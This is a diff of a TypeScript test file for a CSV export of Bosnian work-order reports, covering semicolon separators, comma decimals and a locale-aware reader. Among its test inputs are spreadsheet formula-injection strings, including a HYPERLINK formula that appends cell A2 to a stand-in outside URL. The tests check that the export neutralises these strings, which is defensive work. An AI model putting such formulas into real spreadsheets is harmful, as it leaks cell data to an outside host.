@@ -1,52 +1,19 @@
+import { bosnianCell, readBosnian, readRows } from '../__fixtures__/bosnianCsv';
 import { csvField, reportsCsv, type CsvReport } from './csv';
 
-/** Reads an RFC 4180 file strictly: throws on a quote inside an unquoted field or text after a closing quote. */
-function readCsv(text: string): string[][] {
-  const rows: string[][] = [];
-  let row: string[] = [];
-  let i = 0;
-  while (i < text.length) {
-    let field = '';
-    if (text[i] === '"') {
-      i++;
-      for (;;) {
-        if (i >= text.length) throw new Error('unclosed quote');
-        if (text[i] === '"' && text[i + 1] === '"') {
-          field += '"';
-          i += 2;
-        } else if (text[i] === '"') break;
-        else field += text[i++];
-      }
-      i++;
-      if (i < text.length && text[i] !== ',' && text[i] !== '\r') throw new Error(`text after a closing quote at ${i}`);
-    } else {
-      while (i < text.length && text[i] !== ',' && text[i] !== '\r') {
-        if (text[i] === '"' || text[i] === '\n') throw new Error(`bare quote or line feed at ${i}`);
-        field += text[i++];
-      }
-    }
-    row.push(field);
-    if (text[i] === ',') i++;
-    else if (text[i] === '\r') {
-      if (text[i + 1] !== '\n') throw new Error(`CR without LF at ${i}`);
-      rows.push(row);
-      row = [];
-      i += 2;
-    }
-  }
-  if (row.length) throw new Error('last line without CR LF');
-  return rows;
-}
 
 describe('csvField', () => {
   test.each([
     ['plain', 'plain'],
-    ['a, b', '"a, b"'],
+    ['a; b', '"a; b"'],
+    // the comma is the decimal sign, not the separator
+    ['a, b', 'a, b'],
     ['say "hi"', '"say ""hi"""'],
     ['two\nlines', '"two\nlines"'],
     ['cr\r', '"cr\r"'],
     [null, ''],
-    [2.5, '2.5'],
+    [2.5, '2,5'],
+    [1.5, '1,5'],
     // a formula shows as written
     ['=HYPERLINK("http://x.example/?"&A2,"Klik")', '"\'=HYPERLINK(""http://x.example/?""&A2,""Klik"")"'],
     ['@SUM(A1:A9)', '"\'@SUM(A1:A9)"'],
@@ -56,7 +23,8 @@ describe('csvField', () => {
     ['\r=1', '"\'\r=1"'],
     // numbers stay numbers; a sign inside the text is nothing
     [-5, '-5'],
-    [-0.25, '-0.25'],
+    [-0.25, '-0,25'],
+    ['-12,50', '-12,50'],
     ['-12.50', '-12.50'],
     ['a=b', 'a=b'],
     ['Kabl -3 m', 'Kabl -3 m'],
@@ -66,7 +34,7 @@ describe('csvField', () => {
 
   test('an empty list is the header alone', () => {
     expect(reportsCsv([])).toBe(
-      '\uFEFFBroj naloga,Datum,Gradilište,Radnik,Sati,Materijal,Vrijednost materijala,Stavke bez cijene,Iznos za naplatu,Naplaćeno,Status\r\n',
+      '\uFEFFBroj naloga;Datum;Gradilište;Radnik;Sati;Materijal;Vrijednost materijala;Stavke bez cijene;Iznos za naplatu;Naplaćeno;Status\r\n',
     );
   });
 });
@@ -88,19 +56,67 @@ test('a report with formulas in its texts stays a valid file whose cells read as
     naplaceno: 1,
     status: 'SPREMAN_ZA_FAKTURU',
   };
-  const rows = readCsv(reportsCsv([report]).slice(1));
+  const rows = readRows(reportsCsv([report]));
   expect(rows).toHaveLength(2);
   expect(rows[1]).toEqual([
     "'=1+1",
     '04.03.2026',
     "'@Grbavica, \"A\"",
     "'-Marko",
-    '7.5',
-    '\'=HYPERLINK("http://x.example/?"&A2,"Klik") 2 kom; Kabl 1.5 m',
-    '7.50',
+    '7,5',
+    '\'=HYPERLINK("http://x.example/?"&A2,"Klik") 2 kom; Kabl 1,5 m',
+    '7,50',
     '1',
-    '120.00',
+    '120,00',
     'da',
     'SPREMAN_ZA_FAKTURU',
   ]);
+});
+
+/** A report of the month, as the service hands it to the export. */
+const monthReport = (n: number, sati: number, vrijednost: number, iznos: number | null): CsvReport => ({
+  broj_naloga: `RN-${n}`,
+  created_at: `2027-01-${String(n).padStart(2, '0')} 08:30:00`,
+  gradiliste_naziv: 'Zgrada Sjever',
+  full_name: 'Marko Marić',
+  radni_sati: sati,
+  stavke: [{ naziv_materijala: 'Kabl NYM', kolicina: 2.5, jedinica: 'm' }],
+  vrijednost,
+  bez_cijene: 0,
+  iznos_za_naplatu: iznos,
+  naplaceno: 0,
+  status: 'POSLAN',
+});
+
+test('read with the Bosnian locale, hours and amounts are numbers and the day a date, so a month sums right', () => {
+  const month = [
+    monthReport(4, 1.5, 12.3, null),
+    monthReport(5, 2.25, 1250.5, 80),
+    monthReport(11, 8, 0, null),
+    monthReport(12, 9, 7.05, 45.5),
+  ];
+  const [header, ...rows] = readBosnian(reportsCsv(month));
+  expect(header).toHaveLength(11);
+  const col = (name: string) => header.indexOf(name);
+  const sum = (name: string) => rows.reduce<number>((s, r) => s + (r[col(name)] as number), 0);
+  for (const r of rows) {
+    for (const name of ['Sati', 'Vrijednost materijala', 'Stavke bez cijene']) expect(typeof r[col(name)]).toBe('number');
+  }
+  expect(sum('Sati')).toBe(20.75);
+  expect(Math.round(sum('Vrijednost materijala') * 100)).toBe(126985);
+  expect(rows.map((r) => r[col('Iznos za naplatu')])).toEqual(['', 80, '', 45.5]);
+  expect(rows.map((r) => r[col('Datum')])).toEqual([{ day: '2027-01-04' }, { day: '2027-01-05' }, { day: '2027-01-11' }, { day: '2027-01-12' }]);
+  expect(rows[0][col('Materijal')]).toBe('Kabl NYM 2,5 m');
+});
+
+test.each([
+  // the reader itself: what a Bosnian spreadsheet makes of a cell
+  ['1,5', 1.5],
+  ['1.250,50', 1250.5],
+  ['1.5', { day: '----05-01' }],
+  ['04.01.2027', { day: '2027-01-04' }],
+  ['7.50', '7.50'],
+  ['Kabl', 'Kabl'],
+])('the Bosnian locale reads %j as %j', (field, cell) => {
+  expect(bosnianCell(field)).toEqual(cell);
 });
